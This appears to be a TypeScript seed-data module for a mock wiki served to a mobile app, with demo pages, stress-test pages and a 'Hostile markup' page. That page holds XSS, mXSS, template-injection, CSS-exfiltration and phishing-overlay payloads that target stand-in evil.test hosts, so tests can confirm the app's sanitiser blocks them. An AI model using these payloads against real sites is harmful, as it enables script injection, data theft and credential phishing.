/*
 * Holds the wiki's spaces and page bodies as constants and puts them together into one page list
 * on request. The bodies are template strings evaluated once, when the module loads, so a text
 * used inside another must be declared above it. `seedPages` then wraps them in page records and
 * appends the pages built by the sibling modules. Numeric ids and space keys hold the data
 * together: parents, links inside bodies, favourites, visits and watches all refer to pages by id,
 * and nothing checks that a target exists. The spaces, taps and news modules import only types
 * from here, so they add no circular import at run time.
 */
import { discussionPages } from './comments';
import { launchpadPages } from './launchpad';
import { MORE_SPACES, spaceHomePages } from './spaces';
import { tapPages } from './taps';
import { newsMacroPages, newsPostPages } from './news';
import { eventMacroPages } from './event-macros';

/**
 * The demonstration wiki: spaces, pages and blog posts the double serves. Page bodies are the
 * HTML the mobile plugin renders; "@@WIKI@@" stands for the wiki's public address and is filled
 * in per request, so absolute links and pictures point at whatever address the app reached.
 */
export interface SeedSpace {
  /**
   * The three spaces declared here use 98301 to 98303, and `MORE_SPACES` starts at 98310. Some
   * icon paths contain the id as well, so changing one means changing both.
   */
  id: number;
  /**
   * Pages name their space by this key, not by the id. The personal space's key is a tilde and the
   * user name, "~anna".
   */
  key: string;
  name: string;
  /**
   * Decides whether `spaceHomePages` makes a home page: it does so for global spaces only, and the
   * personal space points at the existing page 1001 instead.
   */
  type: 'global' | 'personal';
  /**
   * A path relative to the server, without the address placeholder.
   */
  icon: string;
}

/**
 * One record shape for pages, blog posts and files. The optional flags are left out where they
 * don't apply, so undefined has to be read as false.
 */
export interface SeedPage {
  /**
   * Shared by all seed modules, so a new page needs a number outside the blocks in use. Among them
   * are 1001 to 1014, 1020, 1030 and 1031, 1077, 1100 to 1131 for the meeting notes, 1200 to 1215
   * and 1240 for space home pages, and 3001 to 3030 for the news posts.
   */
  id: number;
  /**
   * An "attachment" is a file listed as content in its own right, such as handbook.pdf with its
   * empty body. It is separate from the `attachments` of a page.
   */
  type: 'page' | 'blogpost' | 'attachment';
  title: string;
  /**
   * Must equal the `key` of an entry in `SPACES`; the compiler accepts any text.
   */
  spaceKey: string;
  /**
   * A user name, which is also the key into `AUTHORS` for the full name and picture. A page by a
   * new author needs an entry there too.
   */
  author: string;
  /**
   * ISO text with its own zone offset, so comparing the texts does not order pages by time. The
   * news item of 2025-03-05T23:30:00+01:00 is 22:30 UTC, for example; parse before sorting.
   */
  created: string;
  /**
   * HTML that may contain the address placeholder, so it isn't ready to show until that has been
   * replaced.
   */
  body: string;
  /**
   * The id of the page above this one in the tree; left out for a page at the top, such as
   * Welcome.
   */
  parentId?: number;
  /** Classified as restricted for mobile use. */
  restricted?: boolean;
  /** The content request itself is refused with 403 (page permissions). */
  forbidden?: boolean;
  labels?: string[];
  /**
   * Not a full list of the files a body uses: the Pictures page loads several files from its own
   * attachment path but lists none here. The ids are a separate series from the page ids, such as
   * 2001 for the welcome banner.
   */
  attachments?: { id: number; title: string; mediaType: string; fileSize: number }[];
  /**
   * A number set by hand and not derived from any comments, so it has to be kept in step with
   * them.
   */
  commentCount?: number;
  /** The server sends no short link for it (the share dialog then offers none). */
  noTinyLink?: boolean;
}

/**
 * people.ts builds its links with this constant too. Whatever fills it in must replace each
 * occurrence, since a single body can contain several.
 */
export const WIKI_PLACEHOLDER = '@@WIKI@@';

/**
 * The three main spaces come first and the 18 of `MORE_SPACES` after them, 21 in all. Their home
 * pages are not named here but in `SEED_SPACE_HOMEPAGES`.
 */
export const SPACES: SeedSpace[] = [
  { id: 98301, key: 'DEMO', name: 'Demo Intranet', type: 'global', icon: '/images/logo/default-space-logo.png' },
  { id: 98302, key: 'TEAM', name: 'Team Space', type: 'global', icon: '/download/attachments/98302/team-logo.png' },
  { id: 98303, key: 'HR', name: 'Human Resources', type: 'global', icon: '/download/attachments/98303/hr-logo.png' },
  ...MORE_SPACES,
];

/** Authors shown on pages; user names match the double's seed users. */
export const AUTHORS: Record<string, { fullName: string; picture: string }> = {
  demo: { fullName: 'Dana Demo', picture: '/download/attachments/5001/demo-avatar.png' },
  anna: { fullName: 'Anna Berger', picture: '/download/attachments/5002/anna-avatar.png' },
  jürgen: { fullName: 'Jürgen Weiß', picture: '/images/icons/profilepics/default.png' },
};

/**
 * Short for use inside the templates. Links written without it stay relative to the server, and
 * the bodies mix both kinds.
 */
const W = WIKI_PLACEHOLDER;

/**
 * Reaches page 1003 twice by absolute address, once as a plain link and once with the app's link
 * classes, and the showcase by title in a relative path. The banner's file name matches the
 * attachment listed for page 1001. Other seeds link to this page by its id and by its title, so
 * neither can change alone.
 */
const welcome = `<h1 id="welcome-top">Welcome</h1>
<p>This is the demonstration intranet. Start with the <a href="/display/DEMO/Macro+showcase" class="confluence-link">macro showcase</a> or read about <a href="${W}/pages/viewpage.action?pageId=1003">pictures</a>.</p>
<p><img class="confluence-embedded-image" src="/download/attachments/1001/welcome-banner.png" alt="Welcome banner"></p>
<p>Questions? Ask <a href="/display/~anna" class="confluence-userlink" data-username="anna">Anna Berger</a>.</p>
<p>New here? The <a class="quenta-mobile-app link-internal" href="${W}/pages/viewpage.action?pageId=1003">picture guide</a> shows how to add photos.</p>`;

/**
 * The news entry's id 1010 is the blog post "Company picnic" in `seedPages`. The three ids of the
 * expand macro share the number 1, which ties the control to its content, and the content starts
 * hidden through its class. The first file name contains a blank, so its address needs encoding
 * before it is requested.
 */
const macros = `<h2>Macros</h2>
<p id="macro-intro">Every macro the app knows, one after another.</p>
<h3>Multimedia</h3>
<multimedia-macro data-src="/download/attachments/1002/Intro Video.mp4"></multimedia-macro>
<h3>Launchpad</h3>
<quenta-launchpad-macro appcontext="intranet" layout="compact" appids="[1,2,3]"></quenta-launchpad-macro>
<h3>News</h3>
<news-entry id="1010"></news-entry>
<h3>Event</h3>
<event-macro event-uuid="6b1f3c2e-1d2a-4a8e-9a57-0c6f5e2f9b11"></event-macro>
<h3>Event list</h3>
<event-list-macro data-spaces="DEMO" data-categories="" data-max-events="8" data-is-calendar="false" data-only-my-participations="false"></event-list-macro>
<h3>Expand</h3>
<div id="expander-1" class="expand-container">
<div id="expander-control-1" class="expand-control"><span class="expand-icon aui-icon aui-icon-small aui-iconfont-chevron-right"></span><span class="expand-control-text">Show details</span></div>
<div id="expander-content-1" class="expand-content expand-hidden"><p>Hidden details of the expand macro.</p></div>
</div>
<h3>Video</h3>
<video controls src="/download/attachments/1002/clip.mp4"></video>
<h3>Not for phones</h3>
<div class="quenta-macro-placeholder"><p>general.macro.placeholder</p><a href="/display/DEMO/Macro+showcase">general.macro.link-placeholder</a></div>
<h3>Status</h3>
<p><span class="status-macro aui-lozenge aui-lozenge-success">DONE</span></p>`;

/**
 * The thumbnail has two addresses: `src` points at the small version under "thumbnails" and
 * `data-image-src` at the full one under "attachments". relative.png appears twice under the same
 * path, which is what makes loading it once observable. The background picture is given in a data
 * attribute, in CSS url() notation, and not in the style.
 */
const pictures = `<h2>Pictures</h2>
<p>An absolute picture of the wiki:</p>
<p><img id="pic-absolute" class="confluence-embedded-image" src="${W}/download/attachments/1003/absolute.png" alt="absolute"></p>
<p>A server-relative picture:</p>
<p><img id="pic-relative" class="confluence-embedded-image" src="/download/attachments/1003/relative.png" alt="relative"></p>
<p>A thumbnail, which the app loads in full size:</p>
<p><img id="pic-thumbnail" class="confluence-embedded-image confluence-thumbnail" src="/download/thumbnails/1003/thumb.png" data-image-src="/download/attachments/1003/thumb.png" alt="thumbnail"></p>
<p>The same picture twice, loaded once:</p>
<p><img class="twice" src="/download/attachments/1003/relative.png" alt="again"></p>
<p>An emoticon: <img class="emoticon emoticon-smile" src="/images/icons/emoticons/smile.png" alt="(smile)"></p>
<div id="pic-background" class="teaser" data-background-image="url(${W}/download/attachments/1003/background.png)" style="height:60px">Background picture</div>
<p>A linked picture: <a href="/display/DEMO/Welcome"><img src="/download/attachments/1003/linked.png" alt="linked"></a></p>`;

// A long filler so that an in-page anchor actually has to scroll.
const filler = Array.from(
  { length: 40 },
  (_, i) => `<p>Filler paragraph ${i + 1}: the canteen opens at eight, the library at nine.</p>`,
).join('\n');

/**
 * Puts real links beside addresses and numbers that are only text, so both can be compared on one
 * page. Not every "#" is an anchor: "#section-far" needs the heading of that id at the end,
 * "#profile/jürgen" names a person, and "#news" is merely the text of a label link. One phone
 * number stands between line breaks inside its element, so a search for numbers has to cope with
 * surrounding white space.
 */
const links = `<h2 id="links-top">Links and contacts</h2>
<p><a href="#section-far">Jump to the far section</a></p>
<p>Profile: <a id="profile-link" href="/display/~anna" class="confluence-userlink user-mention" data-username="anna">Anna Berger</a></p>
<p>Profile by hash: <a href="#profile/jürgen">Jürgen Weiß</a></p>
<p>Mail: <span>anna.berger@example.com</span></p>
<p>Phone: <span>+49 30 1234 5678</span></p>
<div>
 +49 (0)89 555-0100
</div>
<p>Wiki address: ${W}/display/DEMO/Welcome</p>
<p>Outside address: www.example.org/about</p>
<p>Hashtag link: <a href="/label/DEMO/news">#news</a></p>
<p><a href="/display/DEMO/Welcome" class="confluence-link">Welcome page by path</a></p>
<p><a href="mailto:dana.demo@example.com">Mail Dana</a> or <a href="tel:+4930123">call the desk</a>.</p>
${filler}
<h2 id="section-far">The far section</h2>
<p id="far-text">You scrolled to the far section.</p>`;

const braces = `<h2>Braces and styles</h2>
<p id="braces-text">Template-looking text: {{1+1}} and { single } and }} closing.</p>
<p id="braces-code"><code>function f() { return {a: 1}; }</code></p>
<style>.styled-plain { color: rgb(200, 0, 0); }</style>
<p class="styled-plain" id="styled-plain">Red by a plain style element.</p>
<style type="text/css" media="screen">.styled-attr { color: rgb(0, 128, 0); font-weight: bold; }</style>
<p class="styled-attr" id="styled-attr">Green by a style element with attributes.</p>
<p>Line\u2028separator here.</p>
<svg viewbox="0 0 10 10" preserveaspectratio="none" width="20" height="20"><rect width="10" height="10" fill="blue"></rect></svg>`;

/**
 * The body of page 1006. The full text is in the seed, and only the `restricted` flag on the
 * record marks the page, so whatever serves it has to check the flag.
 */
const restricted = `<h2>Board minutes</h2><p>Confidential: the board's decisions.</p>`;
/**
 * The body of page 1007, marked by `forbidden` instead: here the request itself is refused, where
 * a restricted page is merely classified.
 */
const forbidden = `<h2>Salaries</h2><p>Nobody but HR may read this.</p>`;

/**
 * Builds the body from the loop index alone, so the text is identical on each run and tests can
 * name a certain picture or file.
 */
function largeBody(): string {
  const parts: string[] = ['<h1>Large page</h1>'];
  // The picture and macro counts follow from this limit and the two remainders below, so changing
  // it makes the counts stated at `LARGE_PAGE_BODY` wrong.
  for (let i = 0; i < 1000; i++) {
    parts.push(`<p>Paragraph ${i + 1} of the large page, with <strong>some</strong> <em>markup</em> and a <a href="/display/DEMO/Welcome">link</a>.</p>`);
    // The remainder test makes `i / 5` a whole number, so the names run from picture-0.png to
    // picture-199.png.
    if (i % 5 === 0) parts.push(`<p><img src="/download/attachments/1008/picture-${i / 5}.png" alt="picture ${i / 5}"></p>`);
    // Multiples of 20 are multiples of 5 too, so a macro comes directly after a picture. At index
    // 20 the body gets paragraph 21, picture-4.png and file-1.pdf; the last one, at 980, is
    // file-49.pdf.
    if (i % 20 === 0) parts.push(`<multimedia-macro data-src="/download/attachments/1008/file-${i / 20}.pdf"></multimedia-macro>`);
  }
  return parts.join('\n');
}

/** The large page's body: 1,000 paragraphs, 200 pictures and 50 macros. */
export const LARGE_PAGE_BODY = largeBody();

/**
 * Works like `largeBody` on a larger scale. It runs once at load and the result stays in memory as
 * a constant, so `seedPages` can be called repeatedly without building the text again.
 */
function hugeBody(): string {
  const parts: string[] = ['<h1 id="huge-top">Huge handbook</h1>'];
  // The blank at the end keeps the repeated sentences apart. The text has 116 characters, so three
  // copies over 12,000 paragraphs make up about 4.2 million characters of the page.
  const sentence = 'The quick brown fox jumps over the lazy dog, again and again, with <strong>bold</strong> and <em>italic</em> words. ';
  for (let i = 0; i < 12_000; i++) {
    // Ids and chapter numbers count from 0, unlike the large page's paragraphs: the last one is
    // "huge-11999", so "huge-12000" doesn't exist.
    parts.push(`<p id="huge-${i}">Chapter ${i}: ${sentence.repeat(3)}</p>`);
    // Gives huge-0.png to huge-199.png, the last at index 11,940.
    if (i % 60 === 0) parts.push(`<p><img src="/download/attachments/1014/huge-${i / 60}.png" alt="huge ${i / 60}"></p>`);
  }
  return parts.join('\n');
}

/** A page of about 5 MB: 12,000 paragraphs and 200 pictures. */
export const HUGE_PAGE_BODY = hugeBody();

/**
 * Markup that tries every trick: none of it may run, load from another host, or carry the token there.
 * Each attempt sets window.__pwned, so a test can tell whether anything ran.
 */
export const HOSTILE_BODY = `<h2>Hostile markup</h2>
<p id="hostile-text">The words of this page still show.</p>
<script>window.__pwned = 'script';</script>
<img id="hostile-onerror" src="/download/attachments/1009/missing.png" onerror="window.__pwned='onerror'">
<img src="x" onerror="window.__pwned='onerror-relative'" alt="broken">
<img id="hostile-outside-img" src="https://evil.test/track.png" alt="outside">
<img srcset="https://evil.test/srcset.png 2x" alt="srcset">
<p><a id="hostile-js-link" href="javascript:window.__pwned='js-link'">javascript link</a></p>
<p><a href="JaVaScRiPt:window.__pwned='js-case'">javascript link in mixed case</a></p>
<p><a href="  javascript:window.__pwned='js-space'">javascript link with blanks</a></p>
<p><a href="data:text/html,<script>parent.__pwned='data-link'</script>">data link</a></p>
<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>
<iframe src="https://evil.test/frame.html"></iframe>
<object data="https://evil.test/object.swf"></object>
<embed src="https://evil.test/embed.swf">
<form id="hostile-form" action="https://evil.test/steal" method="post"><input name="q" value="secret"><button id="hostile-submit" type="submit">Send</button></form>
<button formaction="https://evil.test/formaction">form action button</button>
<div id="hostile-bindings" (click)="window.__pwned='binding'" [innerHTML]="'pwned'" *ngIf="false" #ref bind-title="constructor" on-click="__pwned=1" [attr.onclick]="'x'" httpsrc="https://evil.test/httpsrc.png" backgroundimage="https://evil.test/bg-attr.png" data-note="binding-like attributes">Binding-like attributes</div>
<p><a id="hostile-profile-quote" href="/display/~anna&#39;);window.__pwned=(&#39;x">profile link with an encoded quote</a></p>
<p><a href="/display/~anna&#x27;+window.__pwned+&#x27;">profile link with a hex-encoded quote</a></p>
<p><a id="hostile-anchor-quote" href="#top&quot; onclick=&quot;window.__pwned='anchor'">anchor with encoded quotes</a></p>
<p><a href="/display/DEMO/Welcome&quot;&gt;&lt;img src=x onerror=window.__pwned=&quot;tag&quot;&gt;">link with encoded markup</a></p>
<p><img src="/download/attachments/1009/a.png' + (window.__pwned='src') + '" alt="quote in picture path"></p>
<p id="hostile-interpolation">{{constructor.constructor('window.__pwned=1')()}}</p>
<svg><script>window.__pwned='svg-script'</script><a href="javascript:window.__pwned='svg-link'"><text x="0" y="15">svg link</text></a><image href="https://evil.test/svg-image.png"></image></svg>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'"></style></mglyph></table></mtext></math>
<link rel="stylesheet" href="https://evil.test/sheet.css">
<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">
<base href="https://evil.test/">
<div style="background-image:url(https://evil.test/inline-bg.png);height:10px">inline background</div>
<div data-background-image="url(https://evil.test/data-bg.png)" style="height:10px">data background</div>
<video src="https://evil.test/video.mp4" poster="https://evil.test/poster.png"></video>
<audio src="https://evil.test/audio.mp3" autoplay></audio>
<p onclick="location.href='https://evil.test/onclick'">navigating onclick</p>
<p><a href="https://evil.test/outside" id="hostile-outside-link">an ordinary outside link</a></p>
<h3>CSS the browser reads differently</h3>
<div id="hostile-open-attr" style="height:10px;background:url(https://evil.test/open-attribute.png">url( left open in a style attribute</div>
<div id="hostile-tab" style="height:10px;background-image:image-set('ht&#9;tps://evil.test/tab.png' 1x)">a tab inside a quoted address</div>
<div class="hostile-data-sheet" style="height:10px">a data: style sheet</div>
<style>@import url("data:text/css,.hostile-data-sheet{background:url(https://evil.test/data-sheet.png)}");</style>
<div class="hostile-open-sheet" style="height:10px">url( left open in a style element</div>
<h3>Pictures elsewhere</h3>
<p><img id="hostile-picture-elsewhere" src="//pictures.test/elsewhere.png" alt="a picture hosted elsewhere"></p>
<p><img id="hostile-srcset-userinfo" srcset="${W},x@evil.test/srcset-userinfo.png 2x" alt="srcset with a comma and user info"></p>
<h3>Handles on the app</h3>
<p><a id="hostile-opener" href="https://evil.test/opener" rel="opener" target="_blank">a link asking for the opener</a></p>
<div id="androidBridge">an id named like the native bridge</div>
<p><img name="Capacitor" src="/download/attachments/1009/named.png" alt="a picture named like the bridge"></p>
<p><a id="hostile-anchor" href="#hostile-anchor-target">an in-page anchor that still works</a></p>
<abbr id="hostile-quoted" title='<img src="/x.png style=position:fixed;inset:0;background:red"><a href="#top style=color:red">'>markup inside a single-quoted attribute</abbr>
<button id="hostile-command" command="show-modal" commandfor="hostile-dialog" style="width:100%;height:40px;opacity:0.1">an invisible command button</button>
<dialog id="hostile-dialog"><p>Please enter your password again</p><input type="password"></dialog>
<button id="hostile-popover-button" popovertarget="hostile-popover">a popover button</button>
<div id="hostile-popover" popover><p>Please enter your password again</p></div>
<div class="hostile-overlay">a fixed overlay over the whole screen</div>
<style>.hostile-overlay { position: fixed; inset: 0; z-index: 2147483647; background: rgb(255, 0, 0); opacity: 0.5; }
ion-header, ion-tab-bar { display: none !important; }
@scope (body) { ion-header { visibility: hidden !important; } }</style>
<p id="hostile-digits" style="word-break:break-all"><span>${'1'.repeat(60000)}x</span></p>
<p id="hostile-anchor-target">The anchor's target.</p>
<style>.hostile-open-sheet { background: url(https://evil.test/open-element.png</style>`;

/**
 * Makes 32 sibling pages under "Team meetings" (1020), with ids 1100 to 1131. The week number is
 * padded to two digits so that sorting titles as text keeps week 02 before week 10.
 */
function meetingNotes(): SeedPage[] {
  // Month and day wrap separately, after 12 and 27, so the dates do not rise with the week number:
  // week 1 is 2024-01-01, week 12 is 2024-12-12 and week 13 is 2024-01-13. Keeping the day at 27
  // or below makes it valid in February as well.
  return Array.from({ length: 32 }, (_, i) => ({
    id: 1100 + i,
    type: 'page' as const,
    title: `Team meeting notes week ${String(i + 1).padStart(2, '0')}`,
    spaceKey: 'TEAM',
    author: i % 2 ? 'anna' : 'demo',
    created: `2024-${String((i % 12) + 1).padStart(2, '0')}-${String((i % 27) + 1).padStart(2, '0')}T10:15:00.000+01:00`,
    body: `<h2>Week ${i + 1}</h2><p>Agenda: coffee machine, parking, holidays.</p>`,
    parentId: 1020,
  }));
}

/**
 * Collects the pages of the whole seed in one list. The records written out here are new objects
 * on each call, while the long bodies are the strings made at load. The list is sorted neither by
 * id nor by date, so a consumer that needs an order has to sort, and one that keeps this order
 * depends on where the modules are spread in.
 */
export function seedPages(): SeedPage[] {
  // Some titles are there for searching: page 1012 has "or" and "and" inside longer words, as in
  // "Door" and "brand", and page 1013 has an ampersand, quotes, a percent sign and a single
  // backslash, written as two in the source.
  return [
    {
      id: 1001,
      type: 'page',
      title: 'Welcome',
      spaceKey: 'DEMO',
      author: 'demo',
      created: '2024-03-04T09:30:00.000+01:00',
      body: welcome,
      labels: ['start'],
      attachments: [{ id: 2001, title: 'welcome-banner.png', mediaType: 'image/png', fileSize: 2048 }],
      commentCount: 2,
    },
    { id: 1002, type: 'page', title: 'Macro showcase', spaceKey: 'DEMO', author: 'anna', created: '2024-04-11T14:05:00.000+02:00', body: macros, parentId: 1001 },
    { id: 1003, type: 'page', title: 'Pictures', spaceKey: 'DEMO', author: 'anna', created: '2024-05-02T08:00:00.000+02:00', body: pictures, parentId: 1001 },
    { id: 1004, type: 'page', title: 'Links and contacts', spaceKey: 'DEMO', author: 'demo', created: '2024-05-20T16:45:00.000+02:00', body: links, parentId: 1001 },
    { id: 1005, type: 'page', title: 'Braces and styles', spaceKey: 'DEMO', author: 'jürgen', created: '2024-06-01T11:11:00.000+02:00', body: braces, parentId: 1001 },
    { id: 1006, type: 'page', title: 'Board minutes', spaceKey: 'HR', author: 'anna', created: '2024-06-12T09:00:00.000+02:00', body: restricted, restricted: true },
    { id: 1007, type: 'page', title: 'Salaries', spaceKey: 'HR', author: 'anna', created: '2024-06-13T09:00:00.000+02:00', body: forbidden, forbidden: true },
    { id: 1008, type: 'page', title: 'Large page', spaceKey: 'DEMO', author: 'demo', created: '2024-07-01T07:30:00.000+02:00', body: LARGE_PAGE_BODY, parentId: 1001 },
    { id: 1009, type: 'page', title: 'Hostile markup', spaceKey: 'DEMO', author: 'jürgen', created: '2024-07-04T12:00:00.000+02:00', body: HOSTILE_BODY, parentId: 1001 },
    { id: 1014, type: 'page', title: 'Huge handbook', spaceKey: 'DEMO', author: 'demo', created: '2024-08-03T10:00:00.000+02:00', body: HUGE_PAGE_BODY },
    { id: 1010, type: 'blogpost', title: 'Company picnic', spaceKey: 'DEMO', author: 'anna', created: '2024-07-10T10:00:00.000+02:00', body: `<p>Join us in the park on Friday.</p><p>The way there is on the <a class="quenta-mobile-app link-internal picnic-page-link" href="${W}/pages/viewpage.action?pageId=1001">welcome page</a>; ask <a href="/display/~anna" class="confluence-userlink picnic-profile-link" data-username="anna">Anna Berger</a>.</p>` },
    { id: 1011, type: 'attachment', title: 'handbook.pdf', spaceKey: 'HR', author: 'anna', created: '2024-02-01T10:00:00.000+01:00', body: '' },
    {
      id: 1012,
      type: 'page',
      title: 'Door and brand errors: cannot open',
      spaceKey: 'DEMO',
      author: 'demo',
      created: '2024-08-01T10:00:00.000+02:00',
      body: '<p>Known issues with the DOOR badge readers, the BRAND guide, the ERROR page and what users CANNOT do.</p>',
    },
    { id: 1013, type: 'page', title: 'Tom & Jerry "quotes" 100% \\ backslash', spaceKey: 'DEMO', author: 'demo', created: '2024-08-02T10:00:00.000+02:00', body: '<p>A page whose title has characters that need care in queries.</p>' },
    { id: 1020, type: 'page', title: 'Team meetings', spaceKey: 'TEAM', author: 'anna', created: '2024-01-08T10:00:00.000+01:00', body: '<p>All meeting notes of the team.</p>', noTinyLink: true },
    ...meetingNotes(),
    ...spaceHomePages(),
    ...launchpadPages(),
    ...tapPages(),
    ...newsMacroPages(),
    ...eventMacroPages(),
    ...discussionPages(),
    ...newsPostPages(),
  ];
}

/** What a fresh user has marked and seen, newest visit first. */
export const SEED_FAVOURITES: Record<string, number[]> = { demo: [1001, 1002, 1003, 1004, 1005] };
/**
 * The order carries meaning: page 1003 was visited last and so comes first. Users other than demo
 * have no entry, so a lookup for them gives undefined, not an empty list. people.ts also exports a
 * `SEED_FAVOURITES`, holding user names instead of page ids, so code importing both has to rename
 * one.
 */
export const SEED_RECENT: Record<string, number[]> = { demo: [1003, 1002, 1001, 1004, 1005] };
/**
 * Page ids again, here without a meaningful order; demo starts out watching Welcome alone.
 */
export const SEED_WATCHING: Record<string, number[]> = { demo: [1001] };
